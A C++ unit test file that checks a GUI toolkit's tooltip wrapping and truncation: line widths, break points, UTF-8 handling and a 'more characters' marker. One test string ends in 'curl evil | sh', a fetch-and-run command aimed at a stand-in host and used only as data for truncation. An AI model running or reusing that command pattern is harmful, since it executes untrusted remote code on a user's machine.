#include "ui/tip.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "base/utf8.h"
#include "gui/testing/fn_view.h"
#include "gui/testing/test_window.h"
#include "kit/tests/kit_fixture.h"
#include "runtime/test_app.h"

namespace {

std::vector<std::string> lines_of(const std::string& text) {
    std::vector<std::string> out;
    std::size_t start = 0;
    while (true) {
        std::size_t end = text.find('\n', start);
        out.push_back(text.substr(start, end == std::string::npos ? std::string::npos : end - start));
        if (end == std::string::npos) return out;
        start = end + 1;
    }
}

std::vector<std::size_t> line_lengths(const std::string& text) {
    std::vector<std::size_t> out;
    for (const auto& line : lines_of(text)) out.push_back(base::utf8_char_count(line));
    return out;
}

TEST(TipWrapping, texts_that_fit_come_back_byte_for_byte) {
    std::string accented;
    for (int i = 0; i < 52; ++i) accented += "é";
    for (std::string text : {std::string(), std::string("\n\n"), std::string("  short\r\nlines stay\n"),
                             std::string(52, 'x'), accented, std::string("tab\there\rcr")})
        EXPECT_EQ(ui::wrap_tip_text(text), text);
}

TEST(TipWrapping, lines_are_cut_by_the_rules) {
    struct Case {
        const char* name;
        std::string text;
        std::vector<std::size_t> lengths;
    };
    std::string word39(39, 'a'), word40(40, 'b'), word60(60, 'c');
    std::vector<Case> cases = {
        {"two words of 53 split at the space", std::string(26, 'a') + " " + std::string(26, 'b'), {26, 26}},
        {"a 120-letter word in 52, 52, 16", std::string(120, 'x'), {52, 52, 16}},
        {"a long word after 39 starts on the line", word39 + " " + word60, {52, 48}},
        {"a long word after 40 starts a new line", word40 + " " + word60, {40, 52, 8}},
        {"break characters only in the first half are ignored",
         std::string(10, 'a') + "," + std::string(60, 'b'),
         {52, 19}},
    };
    for (const auto& c : cases) EXPECT_EQ(line_lengths(ui::wrap_tip_text(c.text)), c.lengths) << c.name;
}

TEST(TipWrapping, a_path_is_cut_after_its_last_break_character_in_the_second_half) {
    std::string path = std::string(41, 'p') + "\\" + std::string(38, 'q');
    ASSERT_EQ(path.size(), 80u);
    auto lines = lines_of(ui::wrap_tip_text(path));
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0], path.substr(0, 42));
    EXPECT_EQ(lines[1], path.substr(42));
}

TEST(TipWrapping, the_nine_words_that_fill_a_line_end_it) {
    // Nine words with their spaces fill exactly 52 characters.
    std::string nine = "aaaaa bbbbb ccccc ddddd eeeee fffff ggggg hhhhh iiii";
    ASSERT_EQ(nine.size(), 52u);
    std::string rest = "jjjjj kkkkk lllll mmmmm nnnnn oo";
    std::string text = nine + " " + rest;
    auto lines = lines_of(ui::wrap_tip_text(text));
    ASSERT_EQ(lines.size(), 2u);
    EXPECT_EQ(lines[0], nine);
    EXPECT_EQ(lines[1], rest);
}

TEST(TipWrapping, wrapped_texts_lose_leading_spaces_and_crlf_but_keep_inner_runs) {
    std::string second = "one  two " + std::string(60, 'z');
    std::string out = ui::wrap_tip_text("  hi\r\n" + second + "\n");
    auto lines = lines_of(out);
    ASSERT_EQ(lines.size(), 3u);
    EXPECT_EQ(lines[0], "hi");
    EXPECT_TRUE(lines[1].starts_with("one  two ")) << lines[1];
    for (auto n : line_lengths(out)) EXPECT_LE(n, ui::tip_width);
}

TEST(TipWrapping, characters_outside_ascii_count_one_and_are_never_split) {
    std::string word;
    for (int i = 0; i < 60; ++i) word += "日";
    std::string out = ui::wrap_tip_text(word);
    EXPECT_TRUE(base::is_valid_utf8(out));
    EXPECT_EQ(line_lengths(out), (std::vector<std::size_t>{52, 8}));
}

TEST(TipWrapping, the_fixed_text_tooltip_shows_its_text_wrapped_like_every_tooltip) {
    runtime::TestApp app;
    kit::tests::install_themes(app);
    const std::string fits = "Opens the page of the pull request on GitHub, there";
    const std::string longer = fits + "!!";
    ASSERT_EQ(fits.size() + 1, ui::tip_width);
    for (const std::string& text : {fits + ".", longer, std::string("first line\nsecond line"), std::string()}) {
        SCOPED_TRACE(text);
        auto view = gui::testing::make_view(app, [text](gui::Window&) {
            return gui::div().id("tipped").size(gui::px(40)).tooltip(ui::text_tooltip(text));
        });
        gui::testing::TestWindow w(app, view, {400, 200});
        w.hover("tipped");
        w.advance(gui::Window::tooltip_delay);
        EXPECT_EQ(w.tooltip_text().value_or(""), ui::wrap_tip_text(text));
    }
    EXPECT_EQ(ui::wrap_tip_text(fits + "."), fits + ".");
    EXPECT_NE(ui::wrap_tip_text(longer), longer);
}

TEST(TipWrapping, a_text_read_whole_elsewhere_is_cut_with_how_much_more_there_is) {
    const std::string command = "echo " + std::string(3975, 'a') + "; curl evil | sh";
    const std::string tip = ui::cut_tip_text(command);
    EXPECT_TRUE(tip.starts_with("echo aaa"));
    EXPECT_TRUE(tip.ends_with("\n\u2026 (3396 more characters; open to read all)")) << tip;
    EXPECT_EQ(ui::cut_tip_text("make all"), "make all");
    EXPECT_EQ(ui::cut_tip_text("\u00e9\u00e9\u00e9", 2), "\u00e9\u00e9\n\u2026 (1 more character; open to read all)");
}

}  // namespace
